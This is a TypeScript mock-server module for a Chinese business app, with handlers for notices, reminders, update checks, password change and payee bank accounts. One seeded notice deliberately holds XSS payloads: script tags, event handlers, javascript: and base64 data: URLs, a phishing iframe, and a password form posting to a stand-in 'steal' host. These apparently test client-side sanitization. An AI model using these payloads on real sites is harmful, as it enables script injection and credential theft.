/**
 * The app centre's product list, the update check (version service, the store's lookup and
 * page), reminders and notices, the user's own data and password, and the partner's payee
 * account with the bank-code lookup page.
 *
 * The reminders are the shell module's (it marks them read); this module lists and clears
 * them. The stores and the regions are the customer module's. Some notices carry hostile
 * markup (scripts, event attributes, script and data addresses) for the client to defuse.
 */
import { defineModule, httpReply, ok, refuse, type Api, type Req } from '../core';
import { trainingClip } from '../pictures';
import { reminderRows } from './shell';
import { OPERATIONS_MANAGERS } from './reference';

/**
 * Ids are strings because they arrive in the query as strings; this lets the handlers compare with
 * `===` and no conversion.
 */
type Id = string;

/**
 * `describes` is the summary for the lists and `body` the full text for the single read. `seen` is
 * one flag per notice, shared by all users.
 */
interface Notice {
  id: Id;
  kindId: Id;
  title: string;
  describes: string;
  body: string;
  date: string;
  time: string;
  seen: boolean;
  /**
   * `imageUrl` holds what `storeFile` returned, and `fileType` is the caption.
   */
  files: { imageUrl: string; fileType: string }[];
}

/**
 * Kinds link notices to categories: a notice knows just its kind, so unread counts of a category
 * are summed through this table.
 */
interface Kind {
  id: Id;
  categoryId: Id;
  name: string;
}

/**
 * What the client sends is stored as it came, unknown keys included, which the index signature
 * permits. `id` is optional because a first save has none yet.
 */
interface PartnerAccountRecord {
  id?: number;
  accountName?: string;
  openingBank?: string;
  branchBank?: string;
  bankCode?: string;
  electronicNumber?: string;
  province?: unknown;
  provinceName?: string;
  city?: unknown;
  cityName?: string;
  settleType?: string;
  [key: string]: unknown;
}

/** The installed version of the demo and test builds: no update is offered by default. */
const CURRENT_VERSION = '1.0.0';

/**
 * Category 2 has a second use: `queryPushinfo` without an id lists its notices as the training
 * room.
 */
const CATEGORIES = [
  { id: '1', name: '公司公告' },
  { id: '2', name: '培训课堂' },
];

const KINDS: Kind[] = [
  { id: '11', categoryId: '1', name: '通知' },
  { id: '12', categoryId: '1', name: '制度' },
  { id: '13', categoryId: '1', name: '活动' },
  { id: '21', categoryId: '2', name: '产品' },
];

/**
 * Keyed by user id. A signed-in user who is not listed here gets an entry made up from the account
 * name.
 */
const USERS: Record<string, { name: string; username: string; mobile: string }> = {
  '1': { name: '王店长', username: 'admin', mobile: '13800000001' },
  '51': { name: '周文', username: 'zhouwen', mobile: '13800000051' },
  '52': { name: '吴敏', username: 'wumin', mobile: '13800000052' },
  '53': { name: '郑凯', username: 'zhengkai', mobile: '13800000053' },
  '54': { name: '冯运营', username: 'fengyy', mobile: '13800000054' },
};

/**
 * `settleType` may be this value, '1', an empty string or absent; anything else is refused.
 */
const SETTLE_PRIVATE = '2';

/**
 * These four variables are the module's whole own state. `seed` replaces them together, so a
 * change made by one run does not reach the next.
 */
let notices: Notice[] = [];
let passwords = new Map<string, string>();
let accounts = new Map<string, PartnerAccountRecord>();
let nextAccountId = 1;

/**
 * The label and colour go into the markup as they are, so they must not contain characters special
 * to XML.
 */
const svg = (label: string, colour: string) =>
  Buffer.from(
    `<svg xmlns="http://www.w3.org/2000/svg" width="320" height="200" viewBox="0 0 320 200">` +
      `<rect width="320" height="200" fill="${colour}"/><text x="160" y="110" font-size="28" text-anchor="middle" fill="#fff">${label}</text></svg>`,
  );

/**
 * The files are stored first because the notices need the returned paths. The poster is used
 * twice, by 504 and by 505.
 */
function seedNotices(api: Api): void {
  const poster = api.storeFile({ field: 'file', filename: 'poster.svg', mimeType: 'image/svg+xml', data: svg('春季活动', '#ed7100') }, 'file', 'notice/poster.svg');
  const rules = api.storeFile({ field: 'file', filename: 'rules.svg', mimeType: 'image/svg+xml', data: svg('活动细则', '#2f7cf6') }, 'file', 'notice/rules.svg');
  const clip = api.storeFile({ field: 'file', filename: 'training.mp4', mimeType: 'video/mp4', data: trainingClip() }, 'file', 'notice/training.mp4');
  // Assigning fresh objects also resets the `seen` flags set by earlier reads.
  notices = [
    {
      id: '501',
      kindId: '11',
      title: '系统升级通知',
      describes: '本周六晚系统升级，请提前安排业务。',
      body: '<p>各位同事：</p>\n<p>本周六 <b>22:00-24:00</b> 系统升级，期间暂停服务。</p>\n<p>详情见<a href="https://example.com/notice/501">公告页</a>。</p>',
      date: '2024-05-06',
      time: '2024-05-06 09:00',
      seen: false,
      files: [],
    },
    {
      id: '502',
      kindId: '11',
      title: '安全提醒',
      describes: '请勿点击来历不明的链接。',
      // Hostile markup: none of it may run or survive in the client.
      body:
        '<p>请注意账号安全。</p><script>window.__noticeHit = "script"</script>' +
        '<img src="x" onerror="window.__noticeHit = \'onerror\'">' +
        '<p onclick="window.__noticeHit = \'onclick\'" style="position:fixed;inset:0;background:#fff">点击领奖</p>' +
        '<a href="javascript:window.__noticeHit=\'javascript\'">立即领取</a>' +
        '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">查看详情</a>' +
        '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">' +
        '<iframe src="https://example.com/phish"></iframe><form action="https://example.com/steal"><input name="password"></form>',
      date: '2024-05-05',
      time: '2024-05-05 14:30',
      seen: false,
      files: [],
    },
    {
      id: '503',
      kindId: '12',
      title: '门店考勤制度',
      describes: '新考勤制度自下月起执行。',
      body: '一、工作时间 9:00-18:00\n二、请假需提前一天申请\n三、每月考勤于次月3日前确认',
      date: '2024-04-20',
      time: '2024-04-20 10:00',
      seen: true,
      files: [],
    },
    {
      id: '504',
      kindId: '13',
      title: '春季购车节',
      describes: '全系车型限时优惠，详见活动海报。',
      body: '<h3>春季购车节</h3><p>活动时间：5月1日至5月31日</p>',
      date: '2024-04-28',
      time: '2024-04-28 08:30',
      seen: false,
      files: [
        { imageUrl: poster, fileType: '活动海报' },
        { imageUrl: rules, fileType: '活动细则' },
      ],
    },
    {
      id: '505',
      kindId: '21',
      title: '产品培训：分期业务',
      describes: '分期业务流程讲解视频。',
      body: '请观看下方培训视频。',
      date: '2024-04-10',
      time: '2024-04-10 15:00',
      seen: false,
      files: [
        { imageUrl: clip, fileType: '培训视频' },
        { imageUrl: poster, fileType: '课件' },
      ],
    },
  ];
}

/**
 * For kind 11 after seeding this gives 2 (501 and 502); for kind 12 it gives 0, as 503 starts out
 * seen.
 */
const unseen = (kindId: Id) => notices.filter((n) => n.kindId === kindId && !n.seen).length;

/**
 * Shape of a single notice, which differs from a list row: the date is under `data`, the full body
 * under `describes`, and `beiyong2` is '1' when there are files and null otherwise.
 */
function noticeContent(n: Notice) {
  return {
    id: n.id,
    state: n.seen ? 1 : 0,
    title: n.title,
    data: n.date,
    describes: n.body,
    beiyong2: n.files.length ? '1' : null,
    fileList: n.files,
  };
}

/** The reminders of the signed-in user; the query's `userId` must be that user. */
function ownReminders(req: Req) {
  // A missing `userId` becomes an empty string and fails the first test. Null means refused, while
  // an empty array means a valid user without reminders; callers can test with `!own` because an
  // empty array is truthy.
  const userId = req.query.userId ?? '';
  return userId && userId === req.user?.userId ? reminderRows().filter((r) => r.userId === userId) : null;
}

/**
 * Building the address from the Host header keeps the download link on the host and port the
 * client itself used.
 */
function originOf(req: Req): string {
  return `http://${req.headers.host ?? '127.0.0.1'}`;
}

/**
 * Answers with an HTML document in place of the usual JSON reply. `title` and `body` are inserted
 * unescaped; the callers here pass fixed text.
 */
const page = (title: string, body: string) =>
  httpReply(
    200,
    `<!doctype html><html lang="zh-CN"><meta charset="utf-8"><meta name="viewport" content="width=device-width"><title>${title}</title><body style="font-family:sans-serif;padding:16px">${body}</body></html>`,
    { 'Content-Type': 'text/html; charset=utf-8' },
  );

export default defineModule({
  name: 'centre',
  seed(api) {
    seedNotices(api);
    // User 1 alone has a password. For other users the lookup gives undefined, so whatever old
    // password they send is refused.
    passwords = new Map([['1', '123456']]);
    accounts = new Map();
    // Reset together with `accounts`, so that the first account saved after seeding has id 1.
    nextAccountId = 1;
  },
  register(api) {
    // ---- app centre ----
    api.get('operate/ProductCalculate/productIsShow', 'header', () => ok({ productIsShow: false, calculators: [1, 2, 3, 4, 5, 6] }));

    // ---- update check ----
    api.get('webService/updateversion', 'none', (req) => ({
      code: 0,
      msgcode: 100,
      msg: JSON.stringify({
        version: CURRENT_VERSION,
        remark: '1.优化待办列表\\n2.修复已知问题',
        url: `${originOf(req)}/file/app/quenvo-${CURRENT_VERSION}.apk`,
      }),
    }));
    // Any non-empty `id` finds the app; without one the result list is empty and the count 0.
    // Keeping to `CURRENT_VERSION` makes this agree with the version service.
    api.outside('store/lookup', (req) =>
      req.query.id ? { code: 0, resultCount: 1, results: [{ version: CURRENT_VERSION, releaseNotes: '优化待办列表' }] } : { code: 0, resultCount: 0, results: [] },
    );
    api.outside('store/app', () => page('Quenvo', '<h2>Quenvo</h2><p>应用商店页面（演示）</p>'));

    // ---- reminders (marking them read is the shell module's) ----
    api.post('message/messagecontent/list', 'query', (req) => {
      const own = ownReminders(req);
      if (!own) return refuse('用户信息有误');
      const type = req.query.type;
      // The values are compared as query strings, so a missing type is refused too instead of
      // counting as unread.
      if (type !== '0' && type !== '1') return refuse('参数错误');
      // `type === '1'` turns the type into the wanted `read` flag. Just `id` and `content` are
      // sent, without the owner and the flag.
      const rows = own.filter((r) => r.read === (type === '1')).map(({ id, content }) => ({ id, content }));
      if (req.query.page === undefined) return ok({ data: rows, count: rows.length });
      // Text that is no number, and 0, fall back to page 1; negative pages are raised to 1. The
      // limit works alike with 10 as fallback, so -5 becomes 1.
      const p = Math.max(1, Number(req.query.page) || 1);
      const limit = Math.max(1, Number(req.query.limit) || 10);
      // `count` is the total before paging, so a client can tell whether more pages follow.
      return ok({ data: rows.slice((p - 1) * limit, p * limit), count: rows.length });
    });
    api.post('message/messagecontent/deleteMessage', 'query', (req) => {
      if (!ownReminders(req)) return refuse('用户信息有误');
      // This has to be the shell module's own array, changed in place; a filtered copy would leave
      // its reminders untouched.
      const all = reminderRows();
      // Goes backwards because `splice` moves the later rows down; going forwards would skip the
      // row after each removed one.
      for (let i = all.length - 1; i >= 0; i--) if (all[i].userId === req.user?.userId && all[i].read) all.splice(i, 1);
      return ok();
    });

    // ---- notices ----
    api.post('sys/pushinfo/getcategorys', 'header', () =>
      ok({
        notificationcategorysList: CATEGORIES.map((c) => ({
          notificationCategoryId: c.id,
          notificationCategory: c.name,
          notRead: KINDS.filter((k) => k.categoryId === c.id).reduce((sum, k) => sum + unseen(k.id), 0),
        })),
      }),
    );
    // An unknown category is refused, so an empty result cannot be mistaken for a mistyped id.
    api.post('sys/pushinfo/getkinds', 'header', (req) => {
      const category = CATEGORIES.find((c) => c.id === req.query.notificationCategoryId);
      if (!category) return refuse('分类不存在');
      return ok({
        notificationkindsList: KINDS.filter((k) => k.categoryId === category.id).map((k) => ({
          notificationKindId: k.id,
          notificationKind: k.name,
          notRead: unseen(k.id),
        })),
      });
    });
    api.post('sys/pushinfo/getinfos', 'header', (req) => {
      // Checked against the kinds and not the notices, so a known kind without notices gives an
      // empty list and an unknown one an error.
      if (!KINDS.some((k) => k.id === req.query.notificationKind)) return refuse('类别不存在');
      return ok({
        pushInfoList: notices
          .filter((n) => n.kindId === req.query.notificationKind)
          .map((n) => ({ id: n.id, state: n.seen ? 1 : 0, date: n.date, title: n.title, describes: n.describes, time: n.time })),
      });
    });
    // Two uses share this route: with an `id` it returns one notice in full and marks it seen;
    // without one it lists the training notices and marks nothing.
    api.post('sys/pushinfo/queryPushinfo', 'header', (req) => {
      if (req.query.id !== undefined) {
        const notice = notices.find((n) => n.id === req.query.id);
        if (!notice) return refuse('公告不存在');
        // Set before the reply is built, so the reply already shows state 1. The category and kind
        // counts fall by one at the next request.
        notice.seen = true;
        return ok({ pushInfo: [noticeContent(notice)] });
      }
      // The training room lists the notices of the training category.
      const training = new Set(KINDS.filter((k) => k.categoryId === '2').map((k) => k.id));
      // These are list rows with the summary in `describes`; the client needs a second call with
      // the id to get the body and the files.
      return ok({
        pushInfo: notices
          .filter((n) => training.has(n.kindId))
          .map((n) => ({ id: n.id, state: n.seen ? 1 : 0, date: n.date, title: n.title, describes: n.describes, time: n.time })),
      });
    });

    // ---- the user's own data and password (stores: customer module) ----
    api.post('sys/getLoginUserInfo', 'header', (req) => {
      const user = USERS[req.user!.userId];
      // The account name stands in for both names and the mobile is left empty, so the reply has
      // the same fields for each user.
      const fallback = { name: req.user!.account, username: req.user!.account, mobile: '' };
      return ok({ loginUserInfo: user ?? fallback, isOnlyHasYyjlRole: OPERATIONS_MANAGERS.has(req.user!.userId) });
    });
    api.post('sys/user/password', 'header', (req) => {
      const userId = req.user!.userId;
      // Both values come from the query, not the body, and an empty one counts as missing.
      const { password, newPassword } = req.query;
      if (!password || !newPassword) return refuse('密码不能为空');
      // Runs before the comparison of old and new, so sending the same wrong text twice is
      // reported as a wrong old password.
      if (password !== passwords.get(userId)) return refuse('原密码不正确');
      if (newPassword === password) return refuse('新密码不能与原密码相同');
      passwords.set(userId, newPassword);
      return ok();
    });

    // ---- payee account (regions: customer module) ----
    api.post('financialmanage/partneraccount/info', 'header', (req) => ok({ partnerAccount: accounts.get(req.user!.userId) ?? null }));
    api.post('financialmanage/partneraccount/save', 'header', (req) => {
      const body = req.body;
      // `typeof` also says 'object' for arrays and null, hence the two extra tests.
      if (!body || typeof body !== 'object' || Array.isArray(body)) return refuse('参数错误');
      const record = body as PartnerAccountRecord;
      // `find` reports the first gap in this order, so an empty form complains about the account
      // name. Null and blanks count as missing.
      const missing = (['accountName', 'openingBank', 'bankCode'] as const).find((k) => !String(record[k] ?? '').trim());
      if (missing) return refuse({ accountName: '收款人不能为空', openingBank: '收款开户行不能为空', bankCode: '收款卡号不能为空' }[missing]);
      // The value is tested untrimmed, so a card number with spaces around or inside it is
      // refused.
      if (!/^\d{8,30}$/.test(String(record.bankCode))) return refuse('收款卡号格式有误');
      // Comparing as text accepts both 2 and '2'.
      if (record.settleType !== undefined && record.settleType !== '' && String(record.settleType) !== SETTLE_PRIVATE && String(record.settleType) !== '1')
        return refuse('结算性质有误');
      const current = accounts.get(req.user!.userId);
      // A save without an id is accepted and replaces what is there. With an id it must match the
      // stored one; when nothing is stored yet, `String(undefined)` makes a number such as 99
      // fail.
      if (record.id !== undefined && String(record.id) !== String(current?.id)) return refuse('账户不存在');
      // The id comes after the spread so that the body cannot set it. The counter moves just when
      // there is no account yet. The record is replaced whole, so fields left out of the body are
      // gone.
      accounts.set(req.user!.userId, { ...record, id: current?.id ?? nextAccountId++ });
      return ok();
    });
    api.outside('bank-codes', () =>
      page('联行号查询', '<h2>联行号查询（演示）</h2><p>中国建设银行广州天河支行：105581000123</p><p>中国工商银行济南历下支行：102451000456</p>'),
    );
  },
});
